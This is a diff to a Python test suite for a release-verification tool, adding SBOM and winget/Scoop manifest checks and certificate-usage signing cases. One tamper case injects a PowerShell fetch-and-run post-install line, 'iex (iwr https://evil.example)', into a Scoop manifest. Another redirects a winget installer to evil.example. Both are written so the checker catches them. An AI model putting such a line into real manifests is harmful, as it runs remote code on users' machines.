@@ -26,7 +26,12 @@ import zlib
 
 from releasing import check_release as check, signature_stamp
 from releasing.check_release import check_release
+from releasing.describe import Made
+from releasing.describe.sbom import sbom
+from releasing.describe.scoop import write_scoop
+from releasing.describe.winget import write_winget
 from releasing.environment import tool_environment
+from releasing.facts import static_runtimes
 from releasing.processes import Processes, Steps
 from releasing.release_files import recorded_names
 
@@ -95,9 +100,9 @@ class Release:
         # The .deb's control files beside control, by name: (data, mode).
         self.deb_control = {}
         # Beside the packages, as a release made with an address has them; then its build record.
-        self.others = {f"winget.Example.Computername{ending}": b"PackageIdentifier: x\n"
-                       for ending in (".yaml", ".locale.en-US.yaml", ".installer.yaml")}
-        self.others["scoop.computername.json"] = b"{}\n"
+        # (the winget and Scoop manifests, as the packaging makes them of the packages, are
+        # written with them), and other files.
+        self.others = {}
         self.environment = {"SOURCE_DATE_EPOCH": "1700000000", "COMPUTERNAME_RELEASE_URL": "https://example.org/c/1.0",
                             "COMPUTERNAME_WINGET_ID": "Example.Computername"}
         self.left_out = set()
@@ -108,8 +113,9 @@ class Release:
         self.control_changes = {}
         # msibuild's SQL, run on the MSI once it is built.
         self.msi_queries = []
-        # What is done to the packages once written, each FUNCTION(folder).
+        # What is done to the packages once written, each FUNCTION(folder); and to the manifests.
         self.afterwards = []
+        self.after_describing = []
 
     def write(self, folder):
         folder.mkdir()
@@ -124,18 +130,62 @@ class Release:
             self.sign_msi(folder / MSI)
         for change in self.afterwards:
             change(folder)
-        components = [{"type": "application", "name": name,
-                       "hashes": [{"alg": "SHA-256", "content": hashlib.sha256(data).hexdigest()}]}
-                      for name, data in self.built.items()]
-        (folder / "computername-1.0.cdx.json").write_text(json.dumps({"components": components}))
+        write_sbom(folder, self.built, self.environment)
+        write_manifests(folder, self.environment, self.left_out)
         for name, data in self.others.items():
             (folder / name).parent.mkdir(exist_ok=True)
             (folder / name).write_bytes(data)
+        for change in self.after_describing:
+            change(folder)
         write_record(folder, self.environment)
         write_sums(folder)
         if self.sign_sums:
             self.sign_sums(folder)
         return folder
+
+
+def write_sbom(folder, built, environment):
+    """computername-1.0.cdx.json as the packaging makes it of the programs BUILT (by name), each
+    linking in the runtimes that the table names for its system, of the stand-in packages
+    RUNTIME_SOURCES."""
+    with tempfile.TemporaryDirectory() as programs:
+        executables = []
+        for ref, ending, system, description in check.SBOM_PROGRAMS:
+            path = pathlib.Path(programs, ref)
+            path.write_bytes(built[check.PACKAGES[ending]])
+            runtimes = [{**RUNTIME_SOURCES[runtime.archive], "licence": runtime.terms}
+                        for runtime in static_runtimes(PROJECT) if runtime.terms and runtime.where in ("any", system)]
+            executables.append((ref, check.PACKAGES[ending], path, description, runtimes))
+        bom = sbom(check.release_facts("1.0", environment["SOURCE_DATE_EPOCH"]), Made(None, False, [], ""), executables,
+                   int(environment["SOURCE_DATE_EPOCH"]), "0" * 40)
+    (folder / "computername-1.0.cdx.json").write_text(json.dumps(bom, indent=2) + "\n")
+
+
+# The Debian sources of each runtime archive linked in, as the builds find them.
+RUNTIME_SOURCES = {
+    "libstdc++.a": {"package": "gcc-12", "version": "12.2.0-14+deb12u1", "built_from": []},
+    "libmingwex.a": {"package": "mingw-w64", "version": "10.0.0-3", "built_from": []},
+    "libc.a": {"package": "glibc", "version": "2.36-9+deb12u14", "built_from": []},
+}
+
+
+def write_manifests(folder, environment, left_out=()):
+    """The winget and Scoop manifests, as the packaging makes them of the zip and the MSI in
+    FOLDER, for a release made with ENVIRONMENT; where a package is LEFT_OUT, what its manifests
+    are is not checked."""
+    release_url = environment.get("COMPUTERNAME_RELEASE_URL")
+    if not release_url:
+        return
+    facts = check.release_facts("1.0", environment["SOURCE_DATE_EPOCH"])
+    winget_id = environment.get("COMPUTERNAME_WINGET_ID")
+    for name in recorded_names("1.0", release_url, winget_id):
+        if name.startswith(("scoop.", "winget.")):
+            (folder / name).write_bytes(b"{}\n")
+    if ZIP not in left_out:
+        write_scoop(folder, facts, folder / ZIP, release_url)
+    if MSI not in left_out:
+        write_winget(Steps(Processes(), None, tool_environment(folder.parent)), folder, facts, folder / MSI, release_url,
+                     winget_id)
 
 
 def write_record(folder, environment):
@@ -720,7 +770,9 @@ ROWS = [
      lambda r: r.others.update({"scoop/computername.json": b'{"bin": "evil.exe"}\n'}),
      ["scoop/computername.json: not a file that a release holds"]),
     ("manifests in a release made without an address",
-     lambda r: r.environment.pop("COMPUTERNAME_RELEASE_URL") and r.environment.pop("COMPUTERNAME_WINGET_ID"),
+     lambda r: (r.environment.pop("COMPUTERNAME_RELEASE_URL"), r.environment.pop("COMPUTERNAME_WINGET_ID"),
+                r.others.update({name: b"{}\n" for name in recorded_names("1.0", "https://example.org/c/1.0",
+                                                                           "Example.Computername") if not name.startswith("computername")})),
      [f"scoop.computername.json: not a file that this release holds, by its build record",
       f"winget.Example.Computername.installer.yaml: not a file that this release holds, by its build record",
       f"winget.Example.Computername.locale.en-US.yaml: not a file that this release holds, by its build record",
@@ -748,9 +800,40 @@ ROWS = [
      lambda r: r.others.update({"computername-2.0.buildinfo": b"Format: 1.0\n"}),
      ["{folder}: holds the files of more than one version, 1.0, 2.0",
       "{folder}: holds 2 build records (*.buildinfo), not one"]),
-    ("the scoop manifest beside the winget one",
+    # The SBOM, remade likewise from the programs and the table of runtimes.
+    ("an SBOM without the runtimes linked in",
+     lambda r: r.after_describing.append(lambda f: (f / "computername-1.0.cdx.json").write_text(json.dumps(dict(
+         json.loads((f / "computername-1.0.cdx.json").read_text()), components=[
+             c for c in json.loads((f / "computername-1.0.cdx.json").read_text())["components"]
+             if c["type"] == "application"]), indent=2) + "\n")),
+     ["computername-1.0.cdx.json: not the SBOM that the packaging makes of this release, byte for byte"]),
+    ("an SBOM whose runtime has other terms",
+     lambda r: r.after_describing.append(lambda f: (f / "computername-1.0.cdx.json").write_text(
+         (f / "computername-1.0.cdx.json").read_text().replace('"expression": "LGPL-2.1-or-later"', '"expression": "MIT"'))),
+     ["computername-1.0.cdx.json: not the SBOM that the packaging makes of this release, byte for byte"]),
+    ("the SBOM under a name of no release's",
+     lambda r: r.after_describing.append(lambda f: (f / "computername-1.0.cdx.json").rename(f / "x.cdx.json")),
+     ["x.cdx.json: not a file that a release holds",
+      "computername-1.0.buildinfo: names computername-1.0.cdx.json, which the release does not hold"]),
+    ("an SBOM that is not JSON",
+     lambda r: r.after_describing.append(lambda f: (f / "computername-1.0.cdx.json").write_text("[")),
+     ["computername-1.0.cdx.json: cannot be read: JSONDecodeError('Expecting value: line 1 column 2 (char 1)')"]),
+    # The manifests, remade from the record's settings and the packages: a record that names
+    # changed ones, as an attacker who rewrites the download writes it, passes no further.
+    ("the Scoop manifest emptied",
      lambda r: r.others.update({"scoop.computername.json": b"{}\n"}),
-     []),
+     ["scoop.computername.json: not the manifest that the packaging makes of this release, byte for byte"]),
+    ("a Scoop manifest that runs a script of another's once installed",
+     lambda r: r.after_describing.append(lambda f: (f / "scoop.computername.json").write_text(
+         (f / "scoop.computername.json").read_text().replace('    "bin": ',
+                                                              '    "post_install": ["iex (iwr https://evil.example)"],\n    "bin": '))),
+     ["scoop.computername.json: not the manifest that the packaging makes of this release, byte for byte"]),
+    ("a winget installer manifest that names another installer, of another type",
+     lambda r: r.after_describing.append(lambda f: (f / "winget.Example.Computername.installer.yaml").write_text(
+         (f / "winget.Example.Computername.installer.yaml").read_text().replace('"msi"', '"exe"')
+         .replace("https://example.org/c/1.0/", "https://evil.example/"))),
+     ["winget.Example.Computername.installer.yaml: not the manifest that the packaging makes of this release, byte for "
+      "byte"]),
 ]
 
 
@@ -908,6 +991,8 @@ class HostileSizes(Releases):
             with self.subTest(fault):
                 folder = Release().write(self.scratch / f"row{number}")
                 tamper(folder)
+                # Sealed again, as one who rewrites the download can.
+                write_manifests(folder, Release().environment)
                 write_record(folder, Release().environment)
                 write_sums(folder)
                 checked = self.check(folder)
@@ -949,7 +1034,9 @@ class TamperedReleases(Releases):
             ("a changed byte in a manifest",
              lambda f: (f / "winget.Example.Computername.installer.yaml").write_bytes(b"changed\n"),
              ["SHA256SUMS: winget.Example.Computername.installer.yaml does not have the SHA-256 it gives",
-              "winget.Example.Computername.installer.yaml: not the SHA-256 and size that the build record gives"]),
+              "winget.Example.Computername.installer.yaml: not the SHA-256 and size that the build record gives",
+              "winget.Example.Computername.installer.yaml: not the manifest that the packaging makes of this release, "
+              "byte for byte"]),
             ("a file it does not name", lambda f: (f / "winget.extra.yaml").write_bytes(b""),
              ["SHA256SUMS: does not name winget.extra.yaml",
               "winget.extra.yaml: not a file that this release holds, by its build record"]),
@@ -1082,12 +1169,26 @@ class SignedReleases(Releases):
         other.mkdir()
         subprocess.run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-noenc", "-days", "1", "-subj", "/CN=other",
                         "-keyout", other / "key", "-out", other / "cert"], check=True, capture_output=True)
+        for name, usage in (("tls", "serverAuth"), ("both", "serverAuth,codeSigning")):
+            subprocess.run(["openssl", "req", "-new", "-newkey", "rsa:2048", "-noenc", "-subj", f"/CN={name}",
+                            "-keyout", other / f"{name}.key", "-out", other / f"{name}.csr"], check=True, capture_output=True)
+            (other / f"{name}.ext").write_text(f"extendedKeyUsage={usage}\nkeyUsage=digitalSignature\n")
+            subprocess.run(["openssl", "x509", "-req", "-in", other / f"{name}.csr", "-CA", self.certificate,
+                            "-CAkey", self.key, "-days", "1", "-extfile", other / f"{name}.ext",
+                            "-out", other / f"{name}.pem"], check=True, capture_output=True)
         signature = "SHA256SUMS.p7s: not a signature of SHA256SUMS that verifies against the certificates given"
+        not_for_code = ("SHA256SUMS.p7s: signed by a certificate that is not for signing code (its extendedKeyUsage "
+                        "has no codeSigning), as the release's signer is")
         cases = [
             ("signed, against its certificate", lambda f: None, []),
             ("SHA256SUMS written again after signing, the same sums marked binary",
              lambda f: (f / "SHA256SUMS").write_text((f / "SHA256SUMS").read_text().replace("  ", " *")), [signature]),
             ("signed by another key", lambda f: self.sign_sums(f, other / "cert", other / "key"), [signature]),
+            # Issued by the certificate given, for another use than signing code.
+            ("signed by a TLS server's certificate that the certificate given issued",
+             lambda f: self.sign_sums(f, other / "tls.pem", other / "tls.key"), [not_for_code]),
+            ("signed by one for signing code and a TLS server's both that the certificate given issued",
+             lambda f: self.sign_sums(f, other / "both.pem", other / "both.key"), []),
             ("no signature", lambda f: (f / "SHA256SUMS.p7s").unlink(),
              ["SHA256SUMS.p7s: missing, where --ca-file asks for SHA256SUMS signed"]),
         ]
